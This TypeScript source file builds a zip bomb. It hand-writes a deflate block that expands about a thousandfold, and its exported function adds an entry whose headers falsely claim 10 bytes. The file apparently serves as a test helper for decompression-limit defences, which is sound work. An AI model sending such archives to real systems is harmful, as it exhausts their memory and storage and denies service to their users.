import { unzipSync, Zip, ZipDeflate, type ZipInputFile } from 'fflate';

/** Deflate's bits, least significant first; Huffman codes go most significant bit first. */
class BitWriter {
  private readonly parts: Uint8Array[] = [];
  private bytes: number[] = [];
  private byte = 0;
  private filled = 0;

  bits(value: number, count: number): this {
    for (let bit = 0; bit < count; bit++) {
      this.byte |= ((value >> bit) & 1) << this.filled;
      if (++this.filled === 8) this.flush();
    }
    return this;
  }

  code(code: number, length: number): this {
    for (let bit = length - 1; bit >= 0; bit--) this.bits((code >> bit) & 1, 1);
    return this;
  }

  /** `count` zero bits, the aligned bulk of them as whole bytes. */
  zeros(count: number): this {
    let left = count;
    for (; left > 0 && this.filled !== 0; left--) this.bits(0, 1);
    this.parts.push(Uint8Array.from(this.bytes), new Uint8Array(left >> 3));
    this.bytes = [];
    return this.bits(0, left & 7);
  }

  flush(): void {
    this.bytes.push(this.byte);
    this.byte = 0;
    this.filled = 0;
  }

  done(): Uint8Array<ArrayBuffer> {
    if (this.filled > 0) this.flush();
    return new Uint8Array(Buffer.concat([...this.parts, Uint8Array.from(this.bytes)]));
  }
}

/**
 * One deflate block of a zero byte and then `copies` copies of 258 bytes at distance 1, with codes
 * chosen so that every copy costs two zero bits: a megabyte of it inflates to a gigabyte.
 */
function deflatedZeros(copies: number): Uint8Array<ArrayBuffer> {
  // The last block, with codes of its own: 286 literal and length codes, 1 distance code, 18 code length codes.
  const writer = new BitWriter()
    .bits(1, 1)
    .bits(2, 2)
    .bits(286 - 257, 5)
    .bits(1 - 1, 5)
    .bits(18 - 4, 4);
  // The code length codes' lengths, in deflate's order 16 17 18 0 8 7 9 6 10 5 11 4 12 3 13 2 14 1:
  // 18 (a run of zeros) gets 1 bit and is 0; 1 and 2 get 2 bits and are 10 and 11.
  for (const length of [0, 0, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 2, 0, 2]) writer.bits(length, 3);
  const [lengthOne, lengthTwo, zeroRun] = [
    [0b10, 2],
    [0b11, 2],
    [0b0, 1],
  ] as const;
  // Literal 0 and end of block (256) get 2 bits, length 258 (285) and distance 1 get 1; the rest none.
  writer
    .code(...lengthTwo)
    .code(...zeroRun)
    .bits(138 - 11, 7)
    .code(...zeroRun)
    .bits(117 - 11, 7);
  writer
    .code(...lengthTwo)
    .code(...zeroRun)
    .bits(28 - 11, 7)
    .code(...lengthOne)
    .code(...lengthOne);
  // So literal 0 is 10, end of block 11, and a copy 0 then 0.
  return writer
    .code(0b10, 2)
    .zeros(2 * copies)
    .code(0b11, 2)
    .done();
}

/** `zip` with one more entry, `name`, that inflates to about `mebibytes` MiB while its headers claim 10 bytes. */
export function withZipBomb(zip: Uint8Array, name: string, mebibytes: number): Uint8Array {
  const chunks: Uint8Array[] = [];
  const out = new Zip((error, chunk) => {
    if (error) throw error;
    chunks.push(chunk);
  });
  for (const [file, bytes] of Object.entries(unzipSync(zip))) {
    const entry = new ZipDeflate(file);
    out.add(entry);
    entry.push(bytes, true);
  }
  const bomb: ZipInputFile = { filename: name, size: 10, crc: 0, compression: 8 };
  out.add(bomb);
  bomb.ondata!(null, deflatedZeros(Math.ceil((mebibytes * 1024 * 1024) / 258)), true);
  out.end();
  return Buffer.concat(chunks);
}
